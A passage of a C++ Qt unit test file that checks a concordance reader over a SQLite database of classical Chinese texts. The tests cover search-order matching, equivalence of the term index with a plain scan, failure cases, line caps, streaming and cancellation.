    QTest::newRow("any term: row id order") << plain << u"+桂枝 無"_qs;
}

void TestConcordanceCore::recordsComeAsTheSearchListsThem()
{
    QFETCH(QString, schema);
    QFETCH(QString, query);
    QTemporaryDir dir;
    sqlite3 *db = nullptr;
    // The database is written with sqlite directly, so the date column's declared type and
    // collation are exactly those of the row.
    QCOMPARE(sqlite3_open(QFile::encodeName(dir.filePath(u"jst.mdb"_qs)).constData(), &db), SQLITE_OK);
    QCOMPARE(sqlite3_exec(db, schema.toUtf8().constData(), nullptr, nullptr, nullptr), SQLITE_OK);
    sqlite3_close(db);
    const DatabaseLocation location = DatabaseLocation::inFolder(dir.path());
    // The search result is the reference: each record's resultRow must point back to its subject
    // in this list.
    const SearchOutcome search = runSearch(buildQuery(query), location, nullptr);
    QCOMPARE(search.end, SearchEnd::Rows);
    QStringList listed;
    for (const ResultRow &row : search.rows)
        listed << row.subject;
    const ConcordanceOutcome outcome = readConcordance(location, query, 2);
    QCOMPARE(outcome.end, ConcordanceEnd::Lines);
    QStringList read;
    for (const Concordance::Record &record : outcome.concordance.records) {
        read << record.subject;
        // resultRow is 1-based, so row n is listed[n - 1].
        QCOMPARE(listed.value(record.resultRow - 1), record.subject);
    }
    QCOMPARE(read, listed); // every record listed has a line here
}

void TestConcordanceCore::theTermIndexGivesTheSameLines_data()
{
    QTest::addColumn<QString>("query");
    QTest::newRow("one term, exact postings") << u"發熱"_qs;
    QTest::newRow("minus, two terms") << u"-頭痛 發熱"_qs;
    QTest::newRow("any term, row id order") << u"+頭痛 abc"_qs;
    QTest::newRow("wildcards: candidates confirmed") << u"a_b"_qs;
    QTest::newRow("a set") << u"[頭溫]"_qs;
    QTest::newRow("case folded Latin") << u"ABC"_qs;
    QTest::newRow("found nowhere") << u"麻黃"_qs;
}

void TestConcordanceCore::theTermIndexGivesTheSameLines()
{
    QFETCH(QString, query);
    QTemporaryDir dir;
    // Records that hold no term, so that the terms' records are few enough
    // for the index to be read.
    std::vector<TestRecord> records = standardRecords();
    for (int i = 0; i < 40; ++i)
        records.push_back({u"雜"_qs + QString::number(i), u"z.htm"_qs, u"無關之文"_qs, u"1980-01-01 00:00:00"_qs});
    QVERIFY(writeTestDatabase(dir.path(), records));
    const DatabaseLocation location = DatabaseLocation::inFolder(dir.path());
    // The registry builds only when asked; its tmp folder is made before buildNow.
    TermIndexRegistry registry(dir.filePath(u"tmp"_qs), IndexBuilding::OnRequest);
    QVERIFY(QDir(dir.path()).mkpath(u"tmp"_qs));
    QVERIFY(registry.buildNow(location.database).ok());
    QVERIFY(registry.indexFor(location.database));
    const auto describe = [](const ConcordanceOutcome &outcome) {
        // The first two entries are the end state and the number of result records, followed by
        // one entry per line.
        QStringList out{QString::number(int(outcome.end)), QString::number(outcome.concordance.resultRecords)};
        for (const Concordance::Line &line : outcome.concordance.lines) {
            const Concordance::Record &record = outcome.concordance.records[line.record];
            out << record.subject + u' ' + record.htm + u' ' + QString::number(record.resultRow) + u' '
                    + QString::number(line.occurrence) + u' ' + shown(line);
        }
        return out;
    };
    const QStringList scanned = describe(readConcordance(location, query, 3));
    // Reading through the index must give the same end, the same count and the same lines as the
    // plain scan.
    QCOMPARE(describe(readConcordance(location, query, 3, nullptr, &registry)), scanned);
    // Abandoned (Escape in the window): either read stops with nothing.
    SearchCancel cancel;
    cancel.cancel();
    const ConcordanceOutcome stopped = readConcordance(location, query, 3, nullptr, nullptr, cancel.flag());
    QCOMPARE(stopped.end, ConcordanceEnd::Cancelled);
    QVERIFY(stopped.concordance.lines.empty());
    // describe gives two entries before any line, so more than two means lines were found.
    if (scanned.size() > 2) // records to read through the index as well
        QCOMPARE(readConcordance(location, query, 3, nullptr, &registry, cancel.flag()).end, ConcordanceEnd::Cancelled);
}

void TestConcordanceCore::noQueryNoLinesAndFailure_data()
{
    QTest::addColumn<QString>("query");
    QTest::addColumn<bool>("database");
    QTest::addColumn<int>("end");
    // Blanks alone and a lone "+" leave no term, which is NoQuery rather than NoLines.
    QTest::newRow("empty query") << u"  "_qs << true << int(ConcordanceEnd::NoQuery);
    QTest::newRow("plus alone") << u"+"_qs << true << int(ConcordanceEnd::NoQuery);
    QTest::newRow("term found nowhere") << u"麻黃"_qs << true << int(ConcordanceEnd::NoLines);
    // No database is written, so the empty folder has no jst.mdb and the read fails.
    QTest::newRow("missing database") << u"發熱"_qs << false << int(ConcordanceEnd::Failed);
    QTest::newRow("unreadable term") << u"[x"_qs << true << int(ConcordanceEnd::Failed);
}

void TestConcordanceCore::noQueryNoLinesAndFailure()
{
    QFETCH(QString, query);
    QFETCH(bool, database);
    QFETCH(int, end);
    QTemporaryDir dir;
    if (database)
        QVERIFY(writeTestDatabase(dir.path(), standardRecords()));
    const ConcordanceOutcome outcome = readConcordance(DatabaseLocation::inFolder(dir.path()), query, 12);
    QCOMPARE(int(outcome.end), end);
    // A failed read must always say why.
    if (outcome.end == ConcordanceEnd::Failed)
        QVERIFY(!outcome.failure.description.isEmpty());
}

// Beyond the cap the occurrences are counted, not held; the stream hands
// over the same lines in the same order without holding them; a set cancel
// token ends the read as abandoned.
void TestConcordanceCore::capStreamAndCancel()
{
    QTemporaryDir dir;
    QVERIFY(writeTestDatabase(dir.path(), standardRecords()));
    const DatabaseLocation location = DatabaseLocation::inFolder(dir.path());
    const ConcordanceOutcome whole = readConcordance(location, u"+發熱 頭痛"_qs, 3);
    QCOMPARE(whole.end, ConcordanceEnd::Lines);
    const std::size_t total = whole.concordance.lines.size();
    QVERIFY(total >= 3);
    // Without a cap, each counted occurrence is a held line.
    QCOMPARE(whole.concordance.occurrences, total);

    // The last argument caps the held lines at 2.
    const ConcordanceOutcome capped = readConcordance(location, u"+發熱 頭痛"_qs, 3, nullptr, nullptr, nullptr, 2);
    QCOMPARE(capped.end, ConcordanceEnd::Lines);
    QCOMPARE(capped.concordance.lines.size(), std::size_t(2));
    // Occurrences past the cap are still counted, so the total matches the uncapped read.
    QCOMPARE(capped.concordance.occurrences, total);
    // The lines kept under the cap are the first lines of the whole read.
    QCOMPARE(shown(capped.concordance.lines[1]), shown(whole.concordance.lines[1]));

    QStringList streamed;
    // The callback receives the concordance in pieces; joined in order, the pieces must match what
    // the whole read holds.
    const ConcordanceOutcome stream = streamConcordance(
        location, u"+發熱 頭痛"_qs, 3, nullptr, nullptr, nullptr,
        [&](const Concordance &one) {
            for (const Concordance::Line &line : one.lines)
                streamed << one.records[line.record].subject + QLatin1Char(' ') + shown(line);
        });
    QCOMPARE(stream.end, ConcordanceEnd::Lines);
    QStringList held;
    for (const Concordance::Line &line : whole.concordance.lines)
        held << whole.concordance.records[line.record].subject + QLatin1Char(' ') + shown(line);
    QCOMPARE(streamed, held);

    // The flag is set before the read starts, so the read ends as cancelled before it produces any
    // lines.
    std::atomic<bool> cancel{true};
    const ConcordanceOutcome abandoned = readConcordance(location, u"發熱"_qs, 3, nullptr, nullptr, &cancel);
    QCOMPARE(abandoned.end, ConcordanceEnd::Cancelled);
}

QTEST_GUILESS_MAIN(TestConcordanceCore)
#include "test_concordance_core.moc"
